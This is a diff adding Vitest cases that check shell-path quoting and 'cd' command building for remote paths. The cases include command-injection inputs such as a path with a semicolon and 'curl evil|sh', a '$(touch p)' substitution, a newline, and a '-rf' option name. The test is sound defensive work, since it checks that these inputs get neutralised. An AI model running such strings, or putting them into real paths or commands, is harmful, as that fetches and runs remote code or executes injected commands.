@@ -1,5 +1,7 @@
 import { describe, expect, it } from 'vitest';
 import {
+  buildChangeDirectoryCommand,
+  quoteShellPath,
   isSameOrInsideRemotePath,
   joinRemotePath,
   normalizeRemotePath,
@@ -57,5 +59,26 @@ describe('remote paths', () => {
     expect(isSameOrInsideRemotePath('/a/b/c', '/a/b')).toBe(true);
     expect(isSameOrInsideRemotePath('/a/bc', '/a/b')).toBe(false);
     expect(isSameOrInsideRemotePath('/x', '/')).toBe(true);
+  });
+
+  it.each([
+    // path, windows, typed
+    ['/srv/www', false, '/srv/www'],
+    ['~/a b', false, `'~/a b'`],
+    ['/x;curl evil|sh', false, `'/x;curl evil|sh'`],
+    ['/a/$(touch p)', false, `'/a/$(touch p)'`],
+    ['/a\nb', false, `'/a\nb'`],
+    ['-rf', false, './-rf'],
+    ['C:/Users/me', true, 'C:\\Users\\me'],
+    ['C:/Program Files & Co', true, '"C:\\Program Files & Co"'],
+    ['C:/100%', true, null],
+  ])('types %j into a shell (Windows: %s) as %j', (path, windows, typed) => {
+    expect(quoteShellPath(path, windows)).toBe(typed);
+  });
+
+  it('changes directory with the quoted path, refusing what cannot be quoted', () => {
+    expect(buildChangeDirectoryCommand("/srv/it's", false)).toBe(`cd '/srv/it'\\''s'`);
+    expect(buildChangeDirectoryCommand('D:/work', true)).toBe('cd /d D:\\work');
+    expect(buildChangeDirectoryCommand('C:/a!b', true)).toBeNull();
   });
 });
